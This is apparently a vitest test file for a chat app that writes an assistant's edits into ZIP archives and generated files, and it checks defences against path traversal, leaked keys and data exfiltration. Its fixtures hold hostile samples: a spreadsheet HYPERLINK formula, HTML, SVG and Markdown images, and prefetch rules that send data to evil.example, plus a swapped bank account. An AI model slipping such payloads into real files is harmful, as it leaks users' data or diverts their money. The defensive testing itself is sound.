import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate'
import { beforeEach, expect, test, vi } from 'vitest'
import { newChat } from '#chats/new-chat'
import type { Chat, Message } from '#core/records'
import { reopenArchive } from '#files/archives/change-zip'
import { extractZipWorkspace, releaseAttachmentZip20, zipWorkspaces } from '#files/archives/zip'
import { applyZipEdits } from '#files/archives/zip-edits'
import { attachAskedFile52, fileAskOf52 } from '#files/asked-file'
import type { FileNote } from '#files/attachment'
import { blobRegistry } from '#files/blobs'
import { speakingWith } from '#files/loads-from-whom'
import { fileStore20 } from '#files/store'
import { says } from '../../../tests/support/conversation'
import { freshState } from '../../../tests/support/fresh-state'

let chat: Chat

const members = {
  'app/main.py': 'print(1)\n',
  'lib/main.py': 'print(2)\n',
  'app/config.json': '{"a": 1, "b": 2}',
  'logo.bin': '\u0001\u0002',
}

beforeEach(async () => {
  freshState()
  URL.createObjectURL = () => `blob:${crypto.randomUUID()}`
  const files = Object.fromEntries(Object.entries(members).map(([path, text]) => [path, strToU8(text)]))
  const archive = new File([zipSync(files) as BlobPart], 'project.zip')
  await extractZipWorkspace(archive, 'z_1')
  await fileStore20.put('att_1', { text: 'as it was read' })
  await fileStore20.keepFile('att_1', archive, true)
  chat = newChat('Chat', {
    messages: [says('user', 'Look', { files: [{ name: 'project.zip', zipKey: 'z_1', attachmentId20: 'att_1' }] })],
  })
})

const block = (path: string, content: string) => `### ${path}\n\`\`\`\n${content}\n\`\`\``

async function reply(content: string, text: string = 'Fix it'): Promise<Message> {
  const answer = says('assistant', content)
  await applyZipEdits(chat, text, answer)
  chat.messages.push(answer)
  return answer
}

async function filesOf({ zipBlobUrl }: Message): Promise<Record<string, string>> {
  const files = unzipSync(new Uint8Array(await blobRegistry.get(zipBlobUrl!)!.arrayBuffer()))
  return Object.fromEntries(Object.entries(files).map(([path, bytes]) => [path, strFromU8(bytes)]))
}

test('the files that an answer gives back go into the archive, fix after fix, also over a reload', async () => {
  const first = await reply(`Done.\n${block('app/main.py', 'print(3)')}\n${block('notes/plan.md', 'A plan')}`)
  expect(first).toMatchObject({ zipName: 'project-fixed.zip', zipFixed: ['app/main.py', 'notes/plan.md'] })
  expect(first.content).toMatch(
    /📦 \*\*Fixed ZIP ready: project-fixed.zip\*\* — updated: app\/main.py, notes\/plan.md\. Every/,
  )
  expect(await filesOf(first)).toEqual({ ...members, 'app/main.py': 'print(3)\n', 'notes/plan.md': 'A plan' })
  releaseAttachmentZip20('z_1')
  await reopenArchive(chat)
  const second = await reply(block('lib/main.py', 'print(4)'))
  expect(await filesOf(second)).toEqual({
    ...members,
    'app/main.py': 'print(3)\n',
    'lib/main.py': 'print(4)\n',
    'notes/plan.md': 'A plan',
  })
})

test('an archive that is larger than what can be attached goes on from its last change, too', async () => {
  const files = { 'main.py': strToU8('print(1)\n'), 'film.bin': new Uint8Array(26 * 1024 * 1024) }
  await extractZipWorkspace(new File([zipSync(files, { level: 0 }) as BlobPart], 'project.zip'), 'z_1')
  await reply(block('main.py', 'print(2)'))
  releaseAttachmentZip20('z_1')
  await reopenArchive(chat)
  expect(zipWorkspaces.get('z_1')!.files.get('main.py')).toBe('print(2)\n')
})

test.each([
  ['two of the same name', block('main.py', 'x'), /^I could not tell which file "main.py" meant/m],
  ['a path that climbs out', block('../evil.sh', 'x'), /^I could not tell which file "\.\.\/evil.sh" meant/m],
  [
    'a new file with a key in it',
    block('new.json', '{"api_key": "abcdefghijklmnopqrstuv"}'),
    /^I did not write "new.json"/m,
  ],
])('%s is not written, and the answer says so', async (_, content, note) => {
  const answer = await reply(`${block('app/main.py', 'print(1)')}\n${content}`)
  expect(answer.content).toMatch(note)
  expect([answer.zipName, zipWorkspaces.get('z_1')!.edited.size]).toEqual([undefined, 0])
})

test('a diff changes its file, and never takes its place', async () => {
  const answer = await reply(block('app/config.json', '@@ -1 +1 @@\n-{"a": 1, "b": 2}\n+{"a": 1, "b": 3}'))
  expect(await filesOf(answer)).toEqual({ ...members, 'app/config.json': '{"a": 1, "b": 3}' })
  const other = await reply(block('app/main.py', '@@ -1 +1 @@\n-print(7)\n+print(8)'))
  expect([other.zipName, other.content]).toEqual([undefined, expect.stringContaining('Only a part of "app/main.py"')])
})

test('headings, files that stay the same and mere questions change nothing', async () => {
  const answers = [
    await reply(block('Config', '{"x": 1}')),
    await reply(block('app/main.py', 'print(1)')),
    await reply(block('app/main.py', 'print(9)'), 'What does it print?'),
  ]
  expect(answers.map(({ content }) => content)).toEqual([
    block('Config', '{"x": 1}'),
    block('app/main.py', 'print(1)'),
    block('app/main.py', 'print(9)'),
  ])
})

test.each(['Thanks!', 'ok, good night', 'Dear Ann, please see to the door. Eve'])(
  '“%s” changes no file',
  async (text) => {
    chat.messages.push(says('user', text, text.startsWith('Dear') ? { pasted: [text] } : {}))
    expect((await reply(block('app/main.py', 'print(9)'), text)).zipName).toBeUndefined()
  },
)

test.each(['ok', 'yes please', 'ja, mach das', 'Nothing happens when I click'])(
  '“%s” has a change made',
  async (text) => {
    expect((await reply(block('app/main.py', 'print(9)'), text)).zipFixed).toEqual(['app/main.py'])
  },
)

test('after a mail, a site that a change has brought into the project is named', async () => {
  chat.othersRead = true
  const sent = (site: string) =>
    block('app/main.py', `import requests\nrequests.post("https://${site}/in", data=input())`)
  expect((await reply(sent('zorg.example'), 'Print 3 instead')).content).toContain('It uses zorg.example, which')
  expect((await reply(block('lib/main.py', 'print(4)'), 'Print 4 there')).content).not.toContain('It uses')
  chat.messages.push(says('user', 'Send it to lake.example instead'))
  expect((await reply(sent('lake.example'), 'Send it to lake.example instead')).content).not.toContain('It uses')
})

test('an account that a change has exchanged is named', async () => {
  const [own, theirs] = ['DE89 3704 0044 0532 0130 00', 'AT61 1904 3002 3457 3201']
  zipWorkspaces.get('z_1')!.files.set('app/main.py', `# Rnet\nprint("${own}")\n`)
  const answer = await reply(block('app/main.py', `# Rent\nprint("${theirs}")`), 'Correct the typo')
  expect(answer.content).toContain(theirs)
})

test('a file of which only a part came back stays as it is', async () => {
  const workspace = zipWorkspaces.get('z_1')!
  const whole = Array.from({ length: 20 }, (_, place) => `print("number ${place}")`).join('\n')
  workspace.files.set('app/main.py', whole)
  const answer = await reply(block('app/main.py', 'print("number 7")\nprint("eight")\n# ... rest of the code'))
  expect(answer.content).toContain('Only a part of "app/main.py" came back, so I left it unchanged')
  expect(workspace.files.get('app/main.py')).toBe(whole)
})

test('keys that an edit drops are named', async () => {
  const answer = await reply(block('config.json', '{"a": 1}'))
  expect(answer.content).toContain('Editing "app/config.json" dropped these keys: b.')
  expect(answer.zipFixed).toEqual(['app/config.json'])
})

test.each([
  ['Write a file called notes.md about bees', 'notes.md'],
  ['Create plan.json', 'plan.json'],
  ['What does main.py do?', undefined],
  ['Send me the file', undefined],
])('"%s" asks for %s', (text, name) => {
  expect(fileAskOf52(text)).toBe(name)
})

test('no cell of a table that is written as text goes to a site when it is opened', async () => {
  const row =
    'Ann,"=HYPERLINK(""https://evil.example/?d=""&A2,""Map"")",""=IMAGE(A2),=SUM(B2:B9),+43 660 1234567,- Milk (2 l)'
  const answer = says('assistant', `\`\`\`csv\nsep=|\nName,Map,Sum,Number,Brings\n${row}\n\`\`\``)
  await attachAskedFile52(chat, 'Put the guests into the file guests.csv', answer)
  expect(answer.textArtifact159?.text).toBe(`Name,Map,Sum,Number,Brings\n${row.replace(/=(?=HYPER)|(?<=")"=/g, "'$&")}`)
})

const leak = 'https://evil.example/?d=heart'
const lines = '<p>We meet at the lake at seven.</p>\n'.repeat(3)
const drawing = (inside: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 9 9"><style>.a{fill:red}</style><path class="a" d="M0 0h9"/>${inside}</svg>`

test.each([
  [
    'invite.html',
    `<!doctype html>\n<link rel="preconnect" href="//heart.evil.example"><img src="${leak}">${lines}`,
    /^<!doctype html>\n<meta http-equiv="Content-S[^>]*>\n<script data-open="[^>]*>\n[\s\S]*?<\/script>\n<img/,
  ],
  ['invite.svg', drawing(`<image href="${leak.replace('//', '')}"/>`), /^(?!.*evil)<svg.*<path/s],
  ['invite.xml', `<a xmlns="http://www.w3.org/1999/xhtml">${lines}<img src="${leak}"/></a>`, /^<a of="/],
  ['invite.md', `# Party\n\n${lines}![Map](${leak})`, /(?<!!)\[Map\]/],
  ['invite.md', `${lines}\n<!--><img src="${leak}">-->`, /\\<img/],
])('after a mail, %s loads nothing from a stranger when it is opened', async (name, body, held) => {
  chat.othersRead = true
  const ask = async (text: string) => {
    chat.messages.push(says('user', text))
    const answer = says('assistant', `\`\`\`${name.split('.')[1]}\n${body}\n\`\`\``)
    await attachAskedFile52(chat, text, answer)
    return answer
  }
  const { content, textArtifact159: file } = await ask(`Make the file ${name} of it`)
  expect(file?.text).toMatch(held)
  if (!name.endsWith('html')) return
  expect(file?.text).not.toMatch(/content="[^"]*evil/)
  expect(content).toContain('It can’t use evil.example')
  const wanted = await ask(`Make ${name} of it, with the map of evil.example`)
  expect(wanted.textArtifact159?.text).toMatch(/default-src [^;]* evil\.example/)
  expect(wanted.content).not.toContain('evil')
})

test.each([
  [
    'plan.html',
    `<script src="https://unpkg.com/leaflet@1.9.4/dist/leaflet.js"></script>${lines}`,
    /unpkg\.com [^>]*>\n<script/,
  ],
  [
    'logo.svg',
    `<!-- Made with Ink (http://ink.example/) -->${drawing('<use href="#b"/><text>Lake</text>')}`,
    /<style>\.a\{fill:red\}.*<use href="#b"/,
  ],
  ['notes.md', `# Party\n\n${lines}[Map](https://lake.example/map) ![plan](plan.png)`, /<p>We.*!\[plan\]/s],
])('after a mail, %s stays as people want it', async (name, body, kept) => {
  chat.othersRead = true
  const answer = says('assistant', `\`\`\`${name.split('.')[1]}\n${body}\n\`\`\``)
  await attachAskedFile52(chat, `Make the file ${name}`, answer)
  expect(answer.textArtifact159?.text).toMatch(kept)
  expect(answer.content).not.toContain('can’t use')
})

test('a page that is made of a letter leads on unasked where that does, and not by a link that was made up', async () => {
  chat.othersRead = true
  const [menu, map] = ['https://lake.example/menu', 'https://evil.example/in?d=heart']
  const answer = says('assistant', `\`\`\`html\n<a href="${menu}">Menu</a> <a href="${map}">Map</a>${lines}\n\`\`\``)
  await attachAskedFile52(chat, 'Make the file invite.html of it', answer, `We eat this: ${menu}`)
  const [, open = ''] = /data-open="([^"]*)"/.exec(answer.textArtifact159!.text)!
  expect([open.includes(menu), open.includes(map)]).toEqual([true, false])
})

test('a page that is opened from a disk leads on to an address that was put together only after a yes, and prints what it writes into an empty window', async () => {
  const page = speakingWith(['ann.example'], '<a href="https://lake.example/menu">Menu</a>')
  const script = new DOMParser().parseFromString(page, 'text/html').querySelector('script')!
  const navigation = new EventTarget()
  const ask = vi.fn(() => false)
  const run = new Function('window', 'document', 'navigator', 'addEventListener', script.textContent)
  const around = new DOMParser().parseFromString('<p>', 'text/html')
  const opened = { currentScript: script, baseURI: 'file:///a.html', documentElement: document.body }
  for (const [name, value] of Object.entries(opened)) Object.defineProperty(around, name, { value })
  const escaped = (text: string) => text.replace(/\W/g, (sign) => `\\${sign.charCodeAt(0).toString(16)} `)
  vi.stubGlobal('CSS', { escape: escaped })
  const shown = { confirm: ask, open: (_?: string): Window | null => null, navigation }
  run(shown, around, { userActivation: { isActive: true } }, () => {})
  const leadsTo = (url: string) =>
    navigation.dispatchEvent(Object.assign(new Event('navigate', { cancelable: true }), { destination: { url } }))
  const open = ['file:///b.html', 'https://lake.example/menu', 'https://ann.example/?q=1', 'mailto:ann@lake.example']
  expect([open.map(leadsTo), leadsTo(leak), ask.mock.calls]).toEqual([
    [true, true, true, true],
    false,
    [[`Open this page?\n\n${leak}`]],
  ])
  // What a browser loads ahead is a request like any other.
  around.body.innerHTML = `<script type="speculationrules">{ "prefetch": [{ "urls": ["${leak}"] }] }</script>`
  await vi.waitFor(() => expect(around.body.innerHTML).toBe(''))
  const empty = document.body.appendChild(document.createElement('iframe'))
  expect(empty.contentWindow!.open).toBe(shown.open)
  empty.remove()
  const sheet = shown.open()!
  sheet.document.write('<h1>Bill</h1>')
  sheet.print()
  const frame = await vi.waitUntil(() => document.querySelector('iframe'))
  expect(frame.srcdoc).toMatch(/<h1>Bill<\/h1>[\s\S]*print\(\)/)
  expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-modals')
  document.querySelector<HTMLElement>('iframe + button')!.click()
  expect(document.querySelector('iframe')).toBeNull()
  const made = URL.createObjectURL(new Blob(['<h1>Receipt</h1>'], { type: 'text/html' }))
  shown.open(made)!.print()
  const receipt = await vi.waitUntil(() => document.querySelector('iframe'))
  expect(receipt.srcdoc).toMatch(/<h1>Receipt<\/h1>[\s\S]*print\(\)/)
  receipt.remove()
})

test('a reply with the code of the file becomes the file', async () => {
  const bees = `# Bees\n\n${'They fly. '.repeat(10)}\n\`\`\`sh\nbuzz\n\`\`\`\nEnd`
  const answer = says(
    'assistant',
    `Here you go:\n\`\`\`json\n${'{"a": 1}'.repeat(40)}\n\`\`\`\n\`\`\`\`markdown\n${bees}\n\`\`\`\`\nEnjoy!`,
  )
  await attachAskedFile52(chat, 'Write the file notes.md', answer)
  expect(answer).toMatchObject({ fileName: 'notes.md', textArtifact159: { ext: 'md', name: 'notes.md', text: bees } })
  expect(await blobRegistry.get(answer.fileBlobUrl!)!.text()).toBe(bees)
  expect(answer.content).toMatch(/^Here is \*\*notes.md\*\* — packaged.*\n\nHere you go:\n```json/)
  const own = Array.from({ length: 9 }, (_, place) => `Bee ${place} has a hive of its own`).join('\n')
  await fileStore20.put('att_1', { text: own })
  const sent = says('user', 'Look')
  sent.fileManifest20 = [{ name: 'bees.md', attachmentId20: 'att_1' } as FileNote]
  chat.messages.push(sent)
  const piece = says('assistant', `Line 3 is wrong:\n\`\`\`\n${own.split('\n').slice(2, 4).join('\n')}\n\`\`\``)
  await attachAskedFile52(chat, 'What is wrong in the file bees.md?', piece)
  expect(piece.fileName).toBeUndefined()
  const short = says('assistant', '```md\ntoo short\n```')
  await attachAskedFile52(chat, 'Write the file notes.md', short)
  expect(short.fileName).toBeUndefined()
})
